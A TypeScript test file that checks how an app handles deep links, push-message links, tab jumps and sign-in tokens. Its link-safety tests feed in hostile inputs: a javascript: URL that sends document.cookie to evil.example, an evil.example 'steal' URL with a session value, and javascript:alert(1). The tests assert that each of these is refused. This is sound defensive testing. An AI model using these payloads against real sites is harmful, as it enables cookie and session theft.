/*
 * Runs the link handling against a real event bus, in-memory preferences, a manual clock and a
 * recording home screen. The harness starts the handling, takes the start-up links and gives back
 * the recorded calls, tab jumps and bus events. Tests then open links or fire events, move the
 * clock and compare the records. Time passes solely through `advance`, so the delays can be
 * checked from both sides. The start itself leaves records too, which is why many tests call
 * `clear` before their own step.
 */
import { ManualClock } from '../../../platform/clock';
import { InProcessDynamicLinks } from '../../../platform/dynamic-links';
import { EventBus } from '../../../platform/event-bus';
import { logHub, print } from '../../../platform/logger';
import type { HostOs } from '../../../platform/native-channel';
import { MemoryPreferenceStorage, Preferences } from '../../../platform/preferences';
import type { Category } from '../../../request-api/models/category';
import { SubCategory } from '../../../request-api/models/sub-category';
import { SunreefNotification } from '../../../request-api/models/sunreef-notification';
import { PREF_DEEP_LINK, PREF_WAITING_DEEP_LINK } from '../../../request-api/utils/preference-keys';
import {
  BackToTabMoreEvent,
  DeepLinkEvent,
  DeepLinkOpenEvent,
  DissMissProcessEvent,
  EventType,
  JumpToSettingEventBus,
  LoginDynamicEventBus,
  LoginSuccessEventBus,
  OpenArticleEventBus,
  OpenCategoryEventBus,
  OpenShopEvent,
  PushwooshMessageEvent,
  RemoveCategoryHomePageEvent,
} from '../../eventbus/events';
import { processValues, resetProcessValues } from '../../utility/process-values';
import type { HomeBloc } from './bloc';
import type { HomeScreenHandle } from './home-hooks';
import { linkTabId, startLinks, type LinkServices } from './links';
import type { TabKind } from './tab-layout';

const TABS: TabKind[] = ['home', 'vote', 'watch', 'shop', 'more'];
/**
 * The gap skips index 2, the watch tab, which the tests write as a plain number.
 */
const [HOME, VOTE, , SHOP, MORE] = [0, 1, 2, 3, 4];
const WATCH_ID = 2000;
const entry = (id: number, name: string) => SubCategory.create({ cpid: 1, id, name, description: '', thumbnails: [] });
/**
 * The watch category comes first on purpose: the tab for feed links has to skip it and settle on
 * 1001.
 */
const ROOT = [entry(WATCH_ID, 'Odcinki'), entry(1001, 'Start'), entry(1002, 'Kulisy')];
const PAGE = 'https://www.sunreef.example/pages/article/reef';
/**
 * A plain prefix check, so these tests do not depend on the configured content hosts.
 */
const allowed = (url: string) => url.startsWith('https://www.sunreef.example/');

/**
 * Builds a complete feed link; a test overrides just the fields it cares about. The grant
 * expression "logged:true" is what makes a signed-out user see the sign-in prompt.
 */
const feedLink = (fields: Record<string, string> = {}) =>
  `https://links.sunreef.example/feed?${new URLSearchParams({
    mediaId: '77',
    contentUrl: PAGE,
    mediaType: 'article',
    grantExpression: 'logged:true',
    thumbnail: 'https://www.sunreef.example/images/77.svg',
    title: 'Rafa nocą',
    desc: 'Opis',
    ...fields,
  }).toString()}`;

/** Lets queued promise callbacks and bus deliveries run. */
const settle = async () => {
  // One round is not enough for chains of awaits in which each step queues the next, so ten turns
  // of the event loop are given. No clock time passes here.
  for (let i = 0; i < 10; i++) await new Promise((resolve) => setImmediate(resolve));
};

interface Setup {
  initialLink?: string | null;
  /**
   * Makes the question for the start-up link fail instead of giving a link or null.
   */
  initialFailure?: Error;
  waiting?: string;
  signedIn?: boolean;
  os?: HostOs;
  /**
   * The category ids whose feeds are there from the beginning; [1001] unless a test says
   * otherwise.
   */
  liveFeeds?: number[];
}

/**
 * The order matters: the waiting link and the start-up link are put in place before the handling
 * starts, since both are read during the start.
 */
async function harness(setup: Setup = {}) {
  const clock = new ManualClock(0);
  const bus = new EventBus();
  const prefs = await Preferences.open(new MemoryPreferenceStorage());
  if (setup.waiting !== undefined) await prefs.setString(PREF_WAITING_DEEP_LINK, setup.waiting);
  const dynamic = new InProcessDynamicLinks(setup.initialLink ?? null);
  dynamic.initialLinkFailure = setup.initialFailure;
  const events: unknown[] = [];
  // Records whatever passes the bus, including the events a test fires itself, so expectations
  // have to allow for those.
  bus.on().listen((event) => events.push(event));
  const calls: string[] = [];
  const jumps: [number, boolean, boolean][] = [];
  // Holds the confirm callback of the latest sign-in prompt. Showing the prompt does not run it;
  // `confirmPrompt` does.
  let prompt: (() => void) | undefined;
  const live = new Set(setup.liveFeeds ?? [1001]);
  const arrivals = new Set<(id: number) => void>();
  let signedIn = setup.signedIn ?? false;
  let current = 0;

  const home: HomeScreenHandle = {
    bloc: {} as HomeBloc,
    preferences: prefs,
    texts: {} as HomeScreenHandle['texts'],
    tabs: TABS,
    // A getter, so the handling sees the tab that is current now rather than the one at the start.
    get currentTab() {
      return current;
    },
    pendingItem: undefined,
    // Follows the handle's contract: the switch is done on return, and the promise completes 100
    // ms of manual time later. Selecting the shown tab again with `fireWhenSame` on completes at
    // once and leaves the pending item alone; with it off, even the shown tab takes the delayed
    // path.
    jumpToPage(index, fireWhenSame = true, forgetPending = true) {
      jumps.push([index, fireWhenSame, forgetPending]);
      if (index === current && fireWhenSame) return Promise.resolve();
      current = index;
      return new Promise((resolve) =>
        clock.setTimeout(() => {
          // The pending item is forgotten after the delay, not at the switch. A caller that needs
          // the item to outlast the jump must pass false.
          if (forgetPending) home.pendingItem = undefined;
          resolve();
        }, 100),
      );
    },
    scheduleRateCheck: () => calls.push('rate check'),
    checkRateApp: () => calls.push('rate app'),
    mounted: () => true,
  };
  const services: LinkServices = {
    bus,
    clock,
    dynamicLinks: dynamic,
    isSignedIn: () => signedIn,
    rootSubCategories: () => ROOT,
    watchTabId: () => WATCH_ID,
    // `void` discards the new length that `push` returns, so the promise carries no value.
    closeVideo: async () => void calls.push('close video'),
    saveDeepLink: async (link) => void calls.push(`save ${link}`),
    hit: (menu) => calls.push(`hit ${menu}`),
    dismissDialog: () => calls.push('dismiss dialog'),
    needLogin: (onConfirm) => {
      calls.push('need login');
      prompt = onConfirm;
    },
    os: () => setup.os ?? 'ios',
    feedLive: (id) => live.has(id),
    // Gives back a function that removes the listener, which lets a test see that a handled or
    // stopped wait no longer reacts.
    onFeedLive: (listener) => {
      arrivals.add(listener);
      return () => arrivals.delete(listener);
    },
    allowed,
  };
  // Two steps, as at a real start: the bus listeners go in first, then the start-up and waiting
  // links are taken.
  const links = startLinks(home, services);
  links.takeStartLinks();
  const stop = links.stop;
  await settle();

  /** Moves the clock on in steps, letting promises run between them. */
  const advance = async (ms: number) => {
    // Steps of at most 50 ms let promise callbacks run in between, so a timer set by such a
    // callback starts close to its proper time. In one leap of 650 ms, a 500 ms wait that begins
    // after a 100 ms jump would start at 650 and not yet have fired.
    for (let left = ms; left > 0; left -= 50) {
      clock.advance(Math.min(50, left));
      await settle();
    }
  };
  // The `never[]` parameters let classes with any constructor be passed; the result is narrowed to
  // instances of that class, in firing order.
  const of = <T>(type: abstract new (...args: never[]) => T) => events.filter((e): e is T => e instanceof type);
  return {
    home,
    prefs,
    bus,
    dynamic,
    events,
    calls,
    jumps,
    stop,
    advance,
    of,
    confirmPrompt: () => prompt?.(),
    signIn: () => (signedIn = true),
    // The feed is marked live before the listeners hear of it, and they are called from a copy
    // because a listener may remove itself while it runs.
    feedArrives: (id: number) => {
      live.add(id);
      for (const listener of [...arrivals]) listener(id);
    },
    setCurrent: (index: number) => (current = index),
    // Empties the arrays in place. Assigning new ones would cut the recorders off from the arrays
    // a test already holds.
    clear: () => {
      events.length = 0;
      calls.length = 0;
      jumps.length = 0;
    },
  };
}

// The process values are shared by the whole module, so a login type or token left by one test
// would show up in the next.
beforeEach(() => resetProcessValues());

describe('the start-up links', () => {
  it('without any link runs the rate check and empties the waiting link', async () => {
    const h = await harness();
    expect(h.calls).toEqual(['rate check']);
    expect(h.prefs.getString(PREF_WAITING_DEEP_LINK)).toBe('');
    expect(h.prefs.getString(PREF_DEEP_LINK)).toBe('');
  });

  // A vote link jumps twice to the same tab: the first jump switches, the second is a re-selection
  // because the tab is already current.
  it('hands the start-up link on, then every link opened while the app runs', async () => {
    const h = await harness({ initialLink: 'https://links.sunreef.example/vote' });
    await h.advance(200);
    expect(h.calls).not.toContain('rate check');
    expect(h.jumps).toEqual([
      [VOTE, true, true],
      [VOTE, true, true],
    ]);
    h.clear();
    // The 1 means that a listener took the link; the next test gets 0 because listening for later
    // links never began.
    expect(h.dynamic.open('https://links.sunreef.example/shop')).toBe(1);
    await h.advance(200);
    expect(h.jumps.map((j) => j[0])).toEqual([SHOP, SHOP]);
  });

  it('takes no later links and runs no rate check when the start-up link cannot be asked for', async () => {
    const h = await harness({ initialFailure: new Error('no link service') });
    expect(h.dynamic.open('https://links.sunreef.example/vote')).toBe(0);
    expect(h.calls).toEqual([]);
  });

  // The waiting link is followed like an opened one, and its preference is emptied so that the
  // next start does not follow it again.
  it('handles the waiting link of a push message once and empties it', async () => {
    const h = await harness({ waiting: 'https://links.sunreef.example/vote' });
    await h.advance(200);
    expect(h.jumps.map((j) => j[0])).toEqual([VOTE, VOTE]);
    expect(h.prefs.getString(PREF_WAITING_DEEP_LINK)).toBe('');
  });
});

describe('feed links', () => {
  it('open the item in the feed of the first category that is not the watch one, closing any dialog', async () => {
    expect(linkTabId(ROOT, WATCH_ID)).toBe(1001);
    // With the watch category as the sole entry there is nothing to choose, and the result is 0.
    expect(linkTabId([ROOT[0]], WATCH_ID)).toBe(0);
    const h = await harness({ signedIn: true });
    h.clear();
    h.dynamic.open(feedLink());
    await h.advance(150);
    expect(h.calls).toEqual(['close video', 'dismiss dialog']);
    // `fireWhenSame` is off here, unlike the two jumps of a vote or shop link, so opening an item
    // while home is already shown does not count as a re-tap.
    expect(h.jumps).toEqual([[HOME, false, true]]);
    const [open] = h.of(OpenCategoryEventBus);
    expect(open.subCategoryId).toBe(1001);
    expect([open.item.id, open.item.contentUrl, open.item.mediaType, open.item.title, open.item.description, open.item.cpid]).toEqual(['77', PAGE, 'article', 'Rafa nocą', 'Opis', 1]);
  });

  // Walks the whole detour: link, prompt, sign-in tab, success, item. Until the prompt is
  // confirmed there is no jump and no event to open the item.
  it('for signed-in users ask for a sign-in first; after it the item opens in the feed of its category', async () => {
    const h = await harness();
    h.clear();
    h.dynamic.open(feedLink());
    await h.advance(150);
    expect(h.calls).toEqual(['close video', 'need login']);
    expect(h.of(OpenCategoryEventBus)).toEqual([]);

    h.confirmPrompt();
    await h.advance(150);
    expect(h.of(JumpToSettingEventBus).map((e) => e.loginType)).toEqual(['1']);
    // The last value, false, is what carries the item through the sign-in. With true the jump
    // would clear `pendingItem` after 100 ms, and the success event would have nothing to open.
    expect(h.jumps).toEqual([[MORE, true, false]]);
    expect([processValues.loginType, processValues.loginToken]).toEqual(['1', '']);
    expect(h.of(LoginDynamicEventBus)).toHaveLength(1);
    expect(h.home.pendingItem?.id).toBe('77');

    // Set beforehand so that the expectation below proves the sign-in resets it.
    processValues.isScrollToTopArmed = true;
    h.signIn();
    h.bus.fire(new LoginSuccessEventBus());
    // The article event comes between 250 and 350 ms after the success event: it is absent at the
    // first check and there at the second.
    await h.advance(250);
    expect(processValues.isScrollToTopArmed).toBe(false);
    expect(h.of(OpenArticleEventBus)).toEqual([]);
    await h.advance(100);
    const [article] = h.of(OpenArticleEventBus);
    expect([article.item?.id, article.subCategoryId]).toEqual(['77', 1001]);
    expect(h.of(DissMissProcessEvent)).toHaveLength(1);
    expect(h.jumps.at(-1)).toEqual([HOME, true, false]);
    expect(h.home.pendingItem).toBeUndefined();

    // A second sign-in, of the user's own from the more tab, has nothing left to open and still
    // returns to the home tab.
    h.setCurrent(MORE);
    // Remembers how many jumps there were, so that the slice below holds just those of the second
    // sign-in.
    const jumps = h.jumps.length;
    h.bus.fire(new LoginSuccessEventBus());
    await h.advance(250);
    expect(h.jumps).toHaveLength(jumps);
    await h.advance(150);
    expect(h.jumps.slice(jumps)).toEqual([[HOME, true, false]]);
    // The second event still goes out, but with neither item nor category, since the first sign-in
    // used up the pending item.
    expect(h.of(OpenArticleEventBus).map((e) => [e.item, e.subCategoryId])).toEqual([
      [article.item, 1001],
      [undefined, undefined],
    ]);
  });

  // The item becomes pending when the prompt is confirmed, not when it is shown. After that,
  // leaving the sign-in fires the remove event, which drops the item, so a later success opens
  // nothing.
  it('leave nothing pending when the prompt is closed without its button, or when the sign-in is left', async () => {
    const h = await harness();
    h.dynamic.open(feedLink());
    await h.advance(150);
    expect(h.home.pendingItem).toBeUndefined();
    h.confirmPrompt();
    await h.advance(150);
    h.bus.fire(new RemoveCategoryHomePageEvent());
    h.bus.fire(new LoginSuccessEventBus());
    await h.advance(400);
    expect(h.of(OpenArticleEventBus).map((e) => e.item)).toEqual([undefined]);
  });

  // The wait is for one category: the arrival of 1002 changes nothing, 1001 opens the item, and a
  // second arrival of 1001 does not open it again.
  it('that come before the feed of their category is there open the item once that feed comes', async () => {
    const h = await harness({ signedIn: true, liveFeeds: [] });
    h.dynamic.open(feedLink());
    await h.advance(150);
    expect(h.of(OpenCategoryEventBus)).toEqual([]);
    h.feedArrives(1002);
    await h.advance(50);
    expect(h.of(OpenCategoryEventBus)).toEqual([]);
    h.feedArrives(1001);
    h.feedArrives(1001);
    await h.advance(50);
    expect(h.of(OpenCategoryEventBus).map((e) => [e.item.id, e.subCategoryId])).toEqual([['77', 1001]]);
  });

  it('to an address that may not open in the app open nothing and log it without its query', async () => {
    const lines: string[] = [];
    const untap = logHub.tap((record) => lines.push(record.message));
    try {
      const h = await harness({ signedIn: true });
      h.clear();
      // The log line is cut at the first "?", so this address ends after "evil.example/" and the
      // part that reads the cookie is not logged.
      h.dynamic.open(feedLink({ contentUrl: 'javascript:fetch("https://evil.example/?c="+document.cookie)' }));
      h.dynamic.open(feedLink({ contentUrl: 'https://evil.example/steal?session=s3cr3t-value' }));
      await h.advance(400);
      expect(h.of(OpenCategoryEventBus)).toEqual([]);
      expect(h.jumps).toEqual([]);
      // Filtered by text because the tap hears other log lines as well.
      expect(lines.filter((l) => l.includes('not opened'))).toEqual([
        'link to javascript:fetch("https://evil.example/ not opened: not a content address',
        'link to https://evil.example/steal not opened: not a content address',
      ]);
    } finally {
      // The log hub is shared, so the tap is removed even when an expectation fails.
      untap();
    }
  });

  // The item is opened by 100 ms. At 500 ms in total the vote tab is still not selected, which
  // shows that its 500 ms do not count from the arrival of the link; by 650 ms both vote jumps are
  // there.
  it('with the vote media type open the item and select the vote tab 500 ms later, also when nothing opened', async () => {
    const h = await harness({ signedIn: true });
    h.clear();
    h.dynamic.open(feedLink({ mediaType: 'vote' }));
    await h.advance(100);
    expect(processValues.isPendingVote).toBe(true);
    expect(h.of(OpenCategoryEventBus)).toHaveLength(1);
    await h.advance(400);
    expect(h.jumps.map((j) => j[0])).toEqual([HOME]);
    await h.advance(150);
    expect(h.jumps.map((j) => j[0])).toEqual([HOME, VOTE, VOTE]);

    h.clear();
    // This link lacks five of the seven keys and so opens no item, yet its media type still leads
    // to the vote tab.
    h.dynamic.open('https://links.sunreef.example/feed?mediaType=vote&mediaId=1');
    await h.advance(650);
    expect(h.jumps.map((j) => j[0])).toEqual([VOTE, VOTE]);
    expect(h.calls).toEqual(['close video', 'dismiss dialog']);
  });

  it('of a video leave the video player open', async () => {
    const h = await harness({ signedIn: true });
    h.clear();
    h.dynamic.open(feedLink({ mediaType: 'video' }));
    await h.advance(150);
    expect(h.calls).toEqual(['dismiss dialog']);
  });
});

describe('shop, sign-in, reset and vote links', () => {
  // Both jumps are there after 50 ms, so the second does not wait for the delayed steps of the
  // first. The address follows later: absent at 450 ms, there at 550 ms.
  it('open an allowed shop address in the shop tab 500 ms after selecting it twice', async () => {
    const h = await harness();
    h.clear();
    h.dynamic.open(`https://links.sunreef.example/shop?contentUrl=${encodeURIComponent('https://www.sunreef.example/shop/koszulki')}`);
    await h.advance(50);
    expect(h.jumps).toEqual([
      [SHOP, true, true],
      [SHOP, true, true],
    ]);
    expect(h.calls).toEqual(['close video', 'dismiss dialog']);
    await h.advance(400);
    expect(h.of(OpenShopEvent)).toEqual([]);
    await h.advance(100);
    expect(h.of(OpenShopEvent).map((e) => e.contentUrl)).toEqual(['https://www.sunreef.example/shop/koszulki']);
  });

  // A refused address behaves just like a missing one: the tab is selected, and even after a full
  // second no address is sent to the shop.
  it.each([
    ['no address', ''],
    ['a foreign address', `?contentUrl=${encodeURIComponent('https://evil.example/pay')}`],
    ['a script address', `?contentUrl=${encodeURIComponent('javascript:alert(1)')}`],
  ])('with %s select the shop tab and open nothing', async (_name, query) => {
    const h = await harness();
    h.clear();
    h.dynamic.open(`https://links.sunreef.example/shop${query}`);
    await h.advance(1000);
    expect(h.jumps.map((j) => j[0])).toEqual([SHOP, SHOP]);
    expect(h.of(OpenShopEvent)).toEqual([]);
  });

  it.each([
    ['/login', '1'],
    ['/forgot-pw', '2'],
  ])('%s with a token starts that sign-in in the more tab, the token kept as a secret', async (path, type) => {
    const h = await harness();
    h.clear();
    // The "/", "?" and "%" would break an unencoded query, so they show that the token arrives
    // decoded exactly once.
    const token = `t0k/${path.length}?%x`;
    h.dynamic.open(`https://links.sunreef.example${path}?token=${encodeURIComponent(token)}`);
    await h.advance(50);
    // Type and token are set before the sign-in event goes out: they are there at 50 ms, while the
    // event waits for the 100 ms jump. Whoever handles the event can therefore read them.
    expect([processValues.loginType, processValues.loginToken]).toEqual([type, token]);
    expect(h.jumps).toEqual([[MORE, true, true]]);
    expect(h.of(LoginDynamicEventBus)).toEqual([]);
    await h.advance(100);
    expect(h.of(LoginDynamicEventBus)).toHaveLength(1);
    const lines: string[] = [];
    const untap = logHub.tap((record) => lines.push(record.message));
    // Printing the token in an unrelated line proves that the logger masks it after the link was
    // read.
    print(`the link held ${token}`);
    untap();
    expect(lines[0]).not.toContain(token);
  });

  it.each([
    ['without a token', '/login'],
    ['with an empty token', '/forgot-pw?token='],
    ['with a token over 1,024 characters', `/login?token=${'x'.repeat(1025)}`],
    ['with a line break in the token', '/login?token=a%0Ab'],
  ])('a sign-in link %s is dropped whole', async (_name, path) => {
    const h = await harness();
    h.clear();
    h.dynamic.open(`https://links.sunreef.example${path}${path.includes('?') ? '&' : '?'}mediaType=vote`);
    await h.advance(1000);
    expect(h.jumps).toEqual([]);
    expect(h.events).toEqual([]);
    // These are the reset values, so a dropped link changes neither the sign-in state nor the vote
    // mark, even with "mediaType=vote" added.
    expect([processValues.loginType, processValues.loginToken, processValues.isPendingVote]).toEqual(['0', '', false]);
  });
});

describe('the bus listeners', () => {
  it('take the login gates to the sign-in without forgetting the pending item', async () => {
    const h = await harness();
    h.clear();
    // The text in the event plays no part: the login type becomes "1" whatever it says.
    h.bus.fire(new JumpToSettingEventBus('whatever'));
    await h.advance(150);
    expect(h.jumps).toEqual([[MORE, true, false]]);
    expect([processValues.loginType, processValues.loginToken]).toEqual(['1', '']);
    expect(h.of(LoginDynamicEventBus)).toHaveLength(1);
  });

  // The accepted message has an empty link, so the more tab is selected and an open event follows
  // on the bus. The new-message event beside it causes no jump of its own.
  it('open the notifications list for an opened push message without a link', async () => {
    const h = await harness();
    h.clear();
    h.bus.fire(new PushwooshMessageEvent(EventType.NOTIFY_ACCEPTED, [SunreefNotification.of(1, 'T', 'M', 0, '')]));
    h.bus.fire(new PushwooshMessageEvent(EventType.NEW_NOTIFY, []));
    await h.advance(150);
    expect(h.jumps).toEqual([[MORE, true, true]]);
    expect(h.of(PushwooshMessageEvent).map((e) => [e.type, e.notifications])).toEqual([
      [EventType.NOTIFY_ACCEPTED, expect.anything()],
      [EventType.NEW_NOTIFY, []],
      [EventType.NOTIFY_OPEN, undefined],
    ]);
  });

  // On android the link is saved for the native side and no tab changes; on ios and web the app
  // follows it itself, with the usual two jumps to the vote tab.
  it.each<[HostOs, string[], number[]]>([
    ['ios', ['close video', 'close video'], [VOTE, VOTE]],
    ['web', ['close video', 'close video'], [VOTE, VOTE]],
    ['android', ['save https://links.sunreef.example/vote'], []],
  ])('handle the link of an opened push message in the app on %s, or hand it to the native side', async (os, calls, jumps) => {
    const h = await harness({ os });
    h.clear();
    h.bus.fire(new PushwooshMessageEvent(EventType.NOTIFY_ACCEPTED, [SunreefNotification.of(1, 'T', 'M', 0, 'https://links.sunreef.example/vote')]));
    await h.advance(150);
    expect(h.calls.filter((c) => c !== 'dismiss dialog')).toEqual(calls);
    expect(h.jumps.map((j) => j[0])).toEqual(jumps);
  });

  it.each<[HostOs, string, number[]]>([
    ['ios', '', [SHOP, SHOP]],
    ['web', '', [SHOP, SHOP]],
    // The native side of android takes the link over and starts from the waiting one.
    ['android', 'https://links.sunreef.example/shop', []],
  ])('on %s, an opened push message followed while the app runs leaves no waiting link for the next start', async (os, left, jumps) => {
    // The intake has already stored the link as waiting. Where the app follows it at once the
    // preference must be emptied, or the next start would follow the same link again; android
    // keeps it because the link has not been followed yet.
    const h = await harness({ os });
    h.clear();
    const link = 'https://links.sunreef.example/shop';
    // As the push intake does: the link waits, then the message is announced.
    await h.prefs.setString(PREF_WAITING_DEEP_LINK, link);
    h.bus.fire(new PushwooshMessageEvent(EventType.NOTIFY_ACCEPTED, [SunreefNotification.of(1, 'T', 'M', 0, link)]));
    await h.advance(150);
    expect(h.jumps.map((j) => j[0])).toEqual(jumps);
    expect(h.prefs.getString(PREF_WAITING_DEEP_LINK)).toBe(left);
  });

  // Five tabs give four hits: the home tab sends the plain text "event" on the bus instead. Other
  // recorded events are objects, so filtering by string finds it.
  it('send the return hit of the tab shown, or leave the home tab to its category page', async () => {
    const h = await harness();
    h.clear();
    for (const index of [HOME, VOTE, 2, SHOP, MORE]) {
      h.setCurrent(index);
      h.bus.fire(new BackToTabMoreEvent());
      // Leaves the clock where it is and gives just a short promise turn, so the hits have to come
      // without any delay.
      await h.advance(0);
    }
    expect(h.calls).toEqual(['hit voting', 'hit episodes', 'hit partners', 'hit more']);
    expect(h.events.filter((e) => typeof e === 'string')).toEqual(['event']);
  });

  // One of the two links has the vote media type, so a single pair of jumps is expected. They are
  // absent at 450 ms and there by 650 ms.
  it('select the vote tab 500 ms after a native link with the vote media type, then close any dialog', async () => {
    const h = await harness();
    h.clear();
    h.bus.fire(new DeepLinkEvent('https://www.sunreef.example/app?mediaType=vote&message=Głosuj'));
    h.bus.fire(new DeepLinkOpenEvent('https://www.sunreef.example/app?mediaType=article'));
    await h.advance(450);
    expect(h.jumps).toEqual([]);
    await h.advance(200);
    expect(h.jumps.map((j) => j[0])).toEqual([VOTE, VOTE]);
    expect(h.calls).toEqual(['dismiss dialog', 'dismiss dialog']);
  });

  it('are gone, with the delayed steps, once the link handling stops', async () => {
    const h = await harness({ signedIn: true, liveFeeds: [] });
    // Leaves two things open at the moment of stopping: the item waits for the feed of 1001, and
    // the vote step is still in its delay.
    h.dynamic.open(feedLink({ mediaType: 'vote' }));
    await h.advance(150);
    h.clear();
    h.stop();
    h.dynamic.open('https://links.sunreef.example/vote');
    h.bus.fire(new JumpToSettingEventBus('1'));
    h.bus.fire(new LoginSuccessEventBus());
    h.feedArrives(1001);
    await h.advance(1000);
    expect(h.jumps).toEqual([]);
    // The recorder stays on the bus after the stop and hears the two events fired by the test
    // itself, so those are taken out before checking that nothing else followed.
    expect(h.events.filter((e) => !(e instanceof JumpToSettingEventBus || e instanceof LoginSuccessEventBus))).toEqual([]);
  });
});

export type { Category };
